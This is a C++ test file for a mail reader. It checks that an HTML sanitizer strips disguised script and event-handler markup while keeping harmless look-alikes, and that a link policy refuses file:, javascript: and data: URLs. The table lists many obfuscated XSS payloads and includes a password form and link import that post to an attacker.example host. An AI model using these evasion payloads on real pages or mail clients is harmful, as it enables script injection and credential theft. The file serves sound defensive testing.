/*
 * Feeds ReaderHTML::sanitize a table of disguised script and handler markup that must be removed,
 * and of harmless markup resembling it that must survive untouched. Then ReaderLinkPolicy is asked
 * which link schemes a mail may open. Each row or link gives one check, labelled by its markup or
 * text.
 */
#include "DeepTest.h"

#include "ReaderHTML.h"
#include "ReaderLinkPolicy.h"

#include <QUrl>

namespace {

// One sanitizer case: the markup and the text looked for in the result.
struct Row {
    QString html;
    QString text;
    // Whether the text must survive cleaning exactly (harmless markup) or vanish, in any letter case
    // (disguised attacks).
    bool kept = false;
};

const QList<Row> &rows()
{
    // Rows without a third value have kept false, so the text must be absent after cleaning.
    static const QList<Row> rows{
        {u"<svg onload=alert(1)><circle r=5></circle></svg>"_qs, u"onload"_qs},
        {u"<img src=\"javascript:alert(1)\">"_qs, u"javascript:"_qs},
        {u"<a href=\"  javascript:alert(1)\">x</a>"_qs, u"javascript:"_qs},
        {u"<a href=\"java&#115;cript:alert(1)\">x</a>"_qs, u"cript:alert"_qs},
        {u"<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>"_qs, u"data:text/html"_qs},
        {u"<form action=\"https://attacker.example/steal\"><input name=p type=password></form>"_qs, u"<form"_qs},
        {u"<div style=\"background:url(javascript:alert(1))\">x</div>"_qs, u"javascript:"_qs},
        {u"<body onload=\"alert(1)\">x</body>"_qs, u"onload"_qs},
        {u"<details open ontoggle=alert(1)>x</details>"_qs, u"ontoggle"_qs},
        {u"<script>alert(1)</script >"_qs, u"alert(1)"_qs},
        {u"<scr<script>ipt>alert(1)</script>"_qs, u"<script"_qs},
        {u"<link rel=\"import\" href=\"https://attacker.example/x.html\">"_qs, u"rel=\"import"_qs},
        {u"<a href=\"&#x6A;&#x61;vascript:alert(1)\">x</a>"_qs, u"alert"_qs},
        {u"<a href=\"jav\tascript:alert(1)\">x</a>"_qs, u"alert"_qs},
        {u"<a href=\"javascript&colon;alert(1)\">x</a>"_qs, u"alert"_qs},
        {u"<svg/onload=alert(1)>"_qs, u"onload"_qs},
        {u"<scr<script></script>ipt>alert(1)</script>"_qs, u"<script"_qs},
        {u"<button formaction=\"https://attacker.example/\">Go</button>"_qs, u"formaction"_qs},
        {u"<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>"_qs, u"srcdoc"_qs},
        {u"<a href=\"data:image/svg+xml;base64,PHN2Zz4=\">x</a>"_qs, u"data:image/svg"_qs},
        {u"<div style=\"width:expression(alert(1))\">x</div>"_qs, u"expression("_qs},
        {u"<div style=\"background:url(java\\73 cript:alert(1))\">x</div>"_qs, u"cript:alert"_qs},
        {u"<p>Tip: javascript: URLs are blocked here.</p>"_qs, u"javascript: URLs are blocked"_qs, true},
        {u"<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"chart\">"_qs, u"data:image/png;base64"_qs, true},
        {u"<a href=\"https://shop.example/a?b=1&amp;c=2\">x</a>"_qs, u"https://shop.example/a?b=1&amp;c=2"_qs, true},
        {u"<link rel=\"stylesheet\" href=\"https://cdn.example/s.css\">"_qs, u"rel=\"stylesheet\""_qs, true},
        {u"<table><tr><td style=\"color:#333;padding:4px\" onclick=\"x()\">cell</td></tr></table>"_qs,
         u"style=\"color:#333;padding:4px\""_qs, true},
        {u"<img alt=\"data: last quarter\" src=\"cid:1\">"_qs, u"alt=\"data: last quarter\""_qs, true},
        {u"<form action=\"/x\"><input name=q></form>"_qs, u"<input name=\"q\">"_qs, true},
    };
    return rows;
}

bool opens(const QString &text)
{
    // StrictMode rejects malformed text; an invalid URL counts as not opening without the policy
    // being asked.
    const QUrl url(text, QUrl::StrictMode);
    return url.isValid() && ReaderLinkPolicy::opensOutside(url);
}

} // namespace

void DeepTest::readerSafetyWaysIn()
{
    header(u"\nReader safety, more ways in"_qs);

    for (const Row &row : rows()) {
        // For removed rows both sides are lowercased, so a survivor in mixed case is still found;
        // kept rows are compared exactly as written.
        const QString clean = row.kept ? ReaderHTML::sanitize(row.html) : ReaderHTML::sanitize(row.html).toLower();
        const bool passed = row.kept ? clean.contains(row.text) : !clean.contains(row.text.toLower());
        // Labels are cut to 44 or 48 characters; on failure the first 140 characters of the
        // cleaned output are reported.
        check(row.kept ? u"Kept as it was: "_qs + row.text.left(44) : u"Removed: "_qs + row.html.left(48) + u"…"_qs,
              passed, [&] { return clean.left(140); });
    }

    check(u"A web link in a mail opens"_qs, opens(u"https://news.example/x"_qs));
    // A custom app scheme with a host is expected to open, like a web link.
    check(u"A meeting app's link in a mail opens"_qs, opens(u"zoommtg://meet.example/join?confno=1"_qs));
    check(u"A link to a file on this Mac doesn't open"_qs, !opens(u"file:///System/Applications/Calculator.app"_qs));
    // Both a script scheme and a data URL must be refused.
    check(u"A script link doesn't open"_qs, !opens(u"javascript:alert(1)"_qs) && !opens(u"data:text/html,hi"_qs));
}
